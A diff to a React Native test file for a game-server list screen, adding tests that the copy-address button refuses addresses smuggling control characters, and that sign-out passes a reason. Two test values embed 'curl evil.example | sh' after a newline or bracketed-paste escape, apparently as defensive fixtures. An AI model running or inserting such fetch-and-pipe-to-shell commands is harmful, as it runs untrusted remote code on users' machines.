@@ -149,6 +149,25 @@ describe('ServersScreen address and icons', () => {
     await waitFor(() => expect(screen.getByText(texts.copy.failed)).toBeOnTheScreen(), { timeout: 6000 });
   });
 
+  const plain = `${'a'.repeat(290)}.org:25565`;
+  it.each([
+    ['a newline', 'play.example.org:25565\ncurl evil.example | sh', null],
+    ['the end of a bracketed paste', 'play.example.org:25565\u001B[201~\ncurl evil.example | sh\n', null],
+    ['a right-to-left override', 'play.\u202E56552:moc.live', null],
+    ['a zero-width space', 'play.exa\u200Bmple.org:25565', null],
+    ['a line separator', 'play.example.org\u2028:25565', null],
+    ['a byte-order mark', '\uFEFFplay.example.org:25565', null],
+    ['a 300-character plain address', plain, plain],
+  ])('with %s, copies the whole address or nothing', async (_case, connect, copied) => {
+    const api = new FakeApi();
+    api.servers.mockResolvedValue([server('a', { connect })]);
+    const { clipboard } = renderServers({ api });
+    await waitFor(() => expect(screen.getByText('Serveur a')).toBeOnTheScreen());
+    await act(async () => fireEvent.press(screen.getByTestId('server-address')));
+    expect(clipboard.text).toBe(copied);
+    expect(screen.getByText(copied === null ? texts.copy.hidden : texts.copy.done)).toBeOnTheScreen();
+  });
+
   it('keeps a shown icon while a reload asks the URL again', async () => {
     const api = new FakeApi();
     // Every load answers a new record, as the API does.
@@ -175,7 +194,8 @@ describe('ServersScreen sign-out', () => {
     unmount();
     await act(async () => load.reject(new UnauthorizedException()));
     expect(auth.logout).toHaveBeenCalledTimes(1);
-    expect(onLogout).toHaveBeenCalledTimes(1);
+    // The sign-in screen then says why.
+    expect(onLogout.mock.calls).toEqual([['expired']]);
   });
 
   it('signs out from the app bar, clearing the tokens before handing over', async () => {
@@ -188,6 +208,7 @@ describe('ServersScreen sign-out', () => {
     onLogout.mockImplementation(() => order.push('onLogout'));
     await act(async () => fireEvent.press(appBarAction(texts.a11y.logout)));
     expect(order).toEqual(['logout', 'onLogout']);
+    expect(onLogout.mock.calls).toEqual([['asked']]);
     expect(screen.getByText('Déconnecté')).toBeOnTheScreen();
   });
 });
